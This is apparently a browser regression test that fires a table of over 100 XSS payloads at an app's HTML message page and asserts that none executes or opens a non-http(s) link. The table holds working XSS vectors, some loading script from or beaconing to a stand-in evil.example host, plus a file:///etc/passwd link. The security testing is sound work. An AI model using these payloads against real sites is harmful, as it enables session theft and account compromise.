/*
 * Feeds a table of hostile message bodies to the HTML message page, one after the other, and
 * checks that none runs script, leads the layer away or opens a link other than http(s). The loop
 * runs in the host's window, which reaches into the layer's frame: it replaces the functions the
 * bodies would call with recording traps, opens a page for each body, touches its elements and
 * collects the calls made to the host. The outcomes come back as plain data and are judged
 * afterwards. At the end a page made of many bodies is checked for its width and photographed.
 */
import { describe, expect, it } from 'vitest';
import { screenshot, useBrowser } from './browser';
import { openDevHost, openRoute } from './dev_host';

/**
 * Hostile message bodies. Each one tries to run script (`alert`, `top.__xss()`), to reach the host
 * bridge, to navigate the layer, or to make a link of another scheme than http(s) open.
 */
const XSS_VECTORS: string[] = [
  // script elements
  '<script>alert(1)</script>',
  '<SCRIPT SRC=//evil.example/xss.js></SCRIPT>',
  '<scr<script>ipt>alert(1)</scr</script>ipt>',
  '<<script>alert(1)//<</script>',
  '"><script>alert(1)</script>',
  '<html><head><script>alert(1)</script></head></html>',
  '<template><script>alert(1)</script></template>',
  '<script type="module">top.__xss()</script>',
  '<noscript><script>alert(1)</script></noscript>',
  "'';!--\"<XSS>=&{()}",
  // event attributes
  '<img src=x onerror=alert(1)>',
  '<img src=x onerror="&#97;&#108;&#101;&#114;&#116;(1)">',
  '<img src=x:alert(alt) onerror=eval(src) alt=1>',
  '<img """><script>alert(1)</script>">',
  '<img src=x onerror=top.__xss()>',
  '<body onload=alert(1)>',
  '<body><img src=x onerror=alert(1)></body>',
  '<svg onload=alert(1)>',
  '<input onfocus=alert(1) autofocus>',
  '<select onfocus=alert(1) autofocus>',
  '<textarea onfocus=alert(1) autofocus>',
  '<keygen onfocus=alert(1) autofocus>',
  '<video><source onerror="alert(1)"></video>',
  '<audio src=x onerror=alert(1)>',
  '<details open ontoggle=alert(1)>',
  '<marquee onstart=alert(1)>x</marquee>',
  '<div onmouseover="alert(1)">hover</div>',
  '<p onclick="alert(1)">click</p>',
  '<button onclick="alert(1)">x</button>',
  '<span onpointerdown="alert(1)">x</span>',
  '<div tabindex="1" onfocusin="alert(1)">x</div>',
  '<a href="#" onclick="alert(1)">x</a>',
  '<a href="https://m.tavio.example/ok" onclick="alert(1)">ok</a>',
  '<input type="image" src=x onerror=alert(1)>',
  '<isindex type=image src=1 onerror=alert(1)>',
  '<frameset onload=alert(1)>',
  '<img src="https://m.tavio.example/x.png" onload="alert(1)">',
  '<p style="position:fixed;inset:0" onmouseenter="alert(1)">overlay</p>',
  // javascript:, vbscript: and other addresses
  '<a href="javascript:alert(1)">x</a>',
  '<a href="JAVASCRIPT:alert(1)">x</a>',
  '<a href="  javascript:alert(1)">x</a>',
  '<a href="java&#x09;script:alert(1)">x</a>',
  '<a href="jav&#x0A;ascript:alert(1)">x</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>',
  '<a href="javas\u0000cript:alert(1)">x</a>',
  '<a href="\u0001javascript:alert(1)">x</a>',
  '<a href="javascript://m.tavio.example/%0Aalert(1)">x</a>',
  '<a href="vbscript:msgbox(1)">x</a>',
  '<a href="httpx://evil.example">x</a>',
  '<a href="http.evil:alert(1)">x</a>',
  '<a href="//evil.example">x</a>',
  '<a href="/relative/path">x</a>',
  '<a href="file:///etc/passwd">x</a>',
  '<a href="zukvo://native/page/core/setting">x</a>',
  '<a href="korvo://nativeRouter">x</a>',
  '<a href="intent://evil#Intent;end">x</a>',
  '<a href=" https://m.tavio.example/blank">x</a>',
  '<img src="javascript:alert(1)">',
  '<IMG SRC=JaVaScRiPt:alert(1)>',
  '<iframe src="javascript:alert(1)"></iframe>',
  '<object data="javascript:alert(1)"></object>',
  '<embed src="javascript:alert(1)">',
  '<form action="javascript:alert(1)"><button>x</button></form>',
  '<form><button formaction="javascript:alert(1)">x</button></form>',
  '<form id="f"></form><button form="f" formaction="javascript:alert(1)">X</button>',
  '<table background="javascript:alert(1)"><tr><td>x</td></tr></table>',
  '<table><tr><td background="javascript:alert(1)">x</td></tr></table>',
  '<base href="javascript:alert(1)//"><a href="x">x</a>',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example">',
  '<link rel=stylesheet href="javascript:alert(1)">',
  '<img srcset="x 1x, javascript:alert(1) 2x">',
  '<picture><source srcset="javascript:alert(1)"><img></picture>',
  '<a href="http://m.tavio.example/" ping="https://evil.example/ping">x</a>',
  '<a href="https://m.tavio.example/" target="_top">x</a>',
  // data: addresses
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  '<a href="data:text/html,<script>alert(1)</script>">x</a>',
  '<iframe src="data:text/html,<script>parent.alert(1)</script>"></iframe>',
  '<object data="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=="></object>',
  '<embed src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">',
  '<img src="data:image/svg+xml,<svg onload=alert(1)>">',
  '<link rel=import href="data:text/html,<script>alert(1)</script>">',
  // srcdoc
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<iframe srcdoc="&lt;img src=x onerror=alert(1)&gt;"></iframe>',
  '<iframe src=https://evil.example></iframe>',
  // SVG
  '<svg><script>alert(1)</script></svg>',
  '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
  '<svg><a xlink:href="javascript:alert(1)"><text x="20" y="20">XSS</text></a></svg>',
  '<svg><set attributeName="onmouseover" to="alert(1)"/></svg>',
  '<svg><animate attributeName="href" values="javascript:alert(1)"/><a><text>x</text></a></svg>',
  '<svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg>',
  '<svg><image href="javascript:alert(1)"/></svg>',
  '<svg><script href="data:,alert(1)"/></svg>',
  '<svg><script xlink:href="data:,alert(1)"></script></svg>',
  '<svg><style><img src=x onerror=alert(1)></style></svg>',
  '<svg><![CDATA[><img src=x onerror=alert(1)>]]></svg>',
  "<svg><use href=\"data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='alert(1)'/></svg>#x\"/></svg>",
  // MathML
  '<math><mi xlink:href="javascript:alert(1)">x</mi></math>',
  '<math href="javascript:alert(1)">x</math>',
  '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">x</maction></math>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  // CSS
  '<div style="background:url(javascript:alert(1))">x</div>',
  '<div style="width: expression(alert(1))">x</div>',
  "<style>@import 'javascript:alert(1)';</style>",
  '<style>body{background:url("javascript:alert(1)")}</style>',
  '<a href="https://m.tavio.example" style="display:block;position:fixed;inset:0">cover</a>',
  '<p style="behavior:url(x.htc)">x</p>',
  // mutation XSS (markup that changes its meaning when parsed again)
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  '<math><mtext><table><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=alert(1) src=1>">',
  '<xmp><img src=x onerror=alert(1)></xmp>',
  '<listing>&lt;img src=x onerror=alert(1)&gt;</listing>',
  '<div><!--<img src=x onerror=alert(1)>--></div>',
  '<![CDATA[<img src=x onerror=alert(1)>]]>',
  '<title><img src=x onerror=alert(1)></title>',
  '<textarea><img src=x onerror=alert(1)></textarea>',
  '<select><template><img src=x onerror=alert(1)></template></select>',
  // the host bridge, clobbering and old tags
  "<img src=x onerror=\"parent.postMessage('{}', '*')\">",
  '<img src=x onerror="window.korvoBridge && korvoBridge.postMessage(\'x\')">',
  '<a id="korvoDevHost" name="korvoDevHost" href="#">x</a>',
  '<img name="getElementById"><form name="body"></form>',
  '<applet code="javascript:alert(1)"></applet>',
  '<portal src="javascript:alert(1)"></portal>',
];

const browser = useBrowser();

/**
 * What one body did. It is built in the browser and copied to the test, so it holds plain data and
 * an error is kept as text.
 */
interface VectorOutcome {
  vector: string;
  /**
   * The trapped calls with their arguments, such as 'alert(1)'.
   */
  trapped: string[];
  /**
   * The layer's calls to the host while this body was open, without the router's own `pageShown`.
   */
  opened: unknown[];
  /** Set when the layer could no longer be reached: the body navigated it away. */
  lost?: string;
}

describe('the HTML message page against hostile bodies', () => {
  it(`runs none of ${XSS_VECTORS.length} vectors and opens no link of another scheme`, async () => {
    // Keeps the table from shrinking unnoticed; with an empty table the checks for stray results
    // would pass without testing anything.
    expect(XSS_VECTORS.length).toBeGreaterThanOrEqual(100);
    const { page } = await openDevHost(browser());
    // This callback is sent to the browser as text, so it can use its argument and the page's
    // globals but nothing else from this module. The type names in it are gone by then.
    const outcomes = await page.evaluate(async (vectors) => {
      const host = window.korvoDevHost!;
      const layer = (window.frames as unknown as { layer: Window & typeof globalThis }).layer;
      const trapped: string[] = [];
      // Anything that runs calls one of these, in the layer or in the host's window.
      for (const target of [window, layer] as unknown as Record<string, unknown>[]) {
        // Both windows get the traps, because a body may call `alert` in the layer or
        // `top.__xss()` in the host. A trap returns at once, so no real dialog can halt the loop.
        for (const name of ['alert', 'confirm', 'prompt', 'print', 'open', '__xss']) {
          target[name] = (...args: unknown[]) => {
            trapped.push(`${name}(${args.map(String).join(',')})`);
          };
        }
      }
      // A navigation or reload gives the frame a new global object without this property, so
      // reading it back at the end tells whether the layer is still the same document.
      (layer as unknown as { layerMarker: number }).layerMarker = 1;
      const frame = () => new Promise((resolve) => requestAnimationFrame(resolve));
      // Looks at the condition before waiting, then once per animation frame for as long as it is
      // false.
      const until = async (condition: () => boolean) => {
        while (!condition()) await frame();
      };
      const route = 'zukvo://vela/page/core/plain_html_message_page';
      const results: VectorOutcome[] = [];
      for (const vector of vectors) {
        try {
          host.clearCalls();
          // Empties the array in place because the traps hold on to this very array; a new one
          // would never receive their calls. For the same reason a copy goes into the outcome.
          trapped.length = 0;
          await host.openPage(route, { mTitle: '安全测试', mContent: vector, mPushTime: '2026-12-20' });
          // Looked up afresh on every call, as the element comes and goes with its page. Hidden
          // pages are passed over, and the class is matched by a part of its name.
          const body = () =>
            layer.document.querySelector(
              `[data-route="${route}"]:not([hidden]) [class*=html]`,
            ) as HTMLElement | null;
          await until(() => body() !== null);
          const box = body()!;
          // What a user can do with it: tap, point at, focus every element.
          for (const element of Array.from(box.querySelectorAll<HTMLElement>('*'))) {
            element.dispatchEvent(new MouseEvent('mouseover', { bubbles: true }));
            element.focus?.();
            // SVG elements, for one, have no `click` method, so they get a click event that
            // bubbles and can be cancelled, as a real one does.
            if (typeof element.click === 'function') element.click();
            else element.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
          }
          // An image counts as complete once it has failed too, so an `onerror` handler has its
          // cause by then. The two frames after it leave time for handlers and for messages on
          // their way to the host.
          await until(() => Array.from(layer.document.images).every((image) => image.complete));
          await frame();
          await frame();
          const opened = host
            .calls()
            // The layer telling the host that its page shows is the router's, not the body's.
            .filter((call) => call.direction === 'layer→host' && call.method !== 'pageShown')
            .map((call) => ({ method: call.method, args: call.args }));
          results.push({ vector, trapped: [...trapped], opened });
          // A tapped link may have put a web page on top of the message, so pages are closed until
          // none is left. Waiting for the body to vanish keeps the next round from taking the old
          // one for its own.
          while (host.pages().length > 0) host.closeTop();
          await until(() => body() === null);
        } catch (error) {
          // Keeps what was trapped up to the error and ends the loop: once the layer is out of
          // reach, the remaining bodies could not be tried in it.
          results.push({ vector, trapped: [...trapped], opened: [], lost: String(error) });
          break;
        }
      }
      let marker: number | undefined;
      // Reading a property of a frame that has gone to another origin throws. The marker is then
      // undefined, just as after a reload, and the check for 1 fails in both cases.
      try {
        marker = (layer as unknown as { layerMarker?: number }).layerMarker;
      } catch {
        marker = undefined;
      }
      return { results, marker };
    }, XSS_VECTORS);

    // The layer was never navigated away (a reload would have lost the marker).
    expect(outcomes.results.filter((outcome) => outcome.lost)).toEqual([]);
    expect(outcomes.marker).toBe(1);
    // Whole outcomes are filtered, not counted, so a failure prints the body together with the
    // calls it made.
    const ran = outcomes.results.filter((outcome) => outcome.trapped.length > 0);
    expect(ran).toEqual([]);
    // The only host call a body may cause is opening an http(s) link in the web container.
    const strayCalls = outcomes.results.filter((outcome) =>
      outcome.opened.some((call) => {
        const { method, args } = call as {
          method: string;
          args: { url?: string; params?: { url?: string } };
        };
        // Any method besides `openPage` is stray, whatever its arguments.
        if (method !== 'openPage') return true;
        return args.url !== 'zukvo://web/page/core/h5page' || !/^https?:\/\//i.test(args.params?.url ?? '');
      }),
    );
    expect(strayCalls).toEqual([]);
    // The safe links of the table did open.
    const openedLinks = outcomes.results.flatMap((outcome) =>
      outcome.opened.map((call) => (call as { args: { params: { url: string } } }).args.params.url),
    );
    // Shows that the clicks reach the links at all: if they did nothing, the list of stray calls
    // would be empty too. Reading `args.params.url` above relies on the stray check having passed,
    // which leaves just `openPage` calls with an address.
    expect(openedLinks).toContain('https://m.tavio.example/ok');
    // One page of hostile markup as the owner would see it: inert text, nothing wider than the page.
    const layer = page.frame({ name: 'layer' })!;
    const route = 'zukvo://vela/page/core/plain_html_message_page';
    // The first 40 bodies are joined into one, so a tag left open in one of them runs on into
    // those after it.
    await openRoute(page, route, {
      mTitle: '安全测试',
      mContent: XSS_VECTORS.slice(0, 40).join('<br>'),
      mPushTime: '2026-12-20',
    });
    const body = layer.locator(`[data-route="${route}"] [class*=html]`).last();
    await body.waitFor();
    await layer.waitForFunction(() => [...document.images].every((image) => image.complete));
    // Content wider than the box would make `scrollWidth` exceed `clientWidth`, and the page could
    // then be scrolled sideways.
    expect(await body.evaluate((box) => box.scrollWidth <= box.clientWidth)).toBe(true);
    await screenshot(page, 'html-message-xss');
  });
});
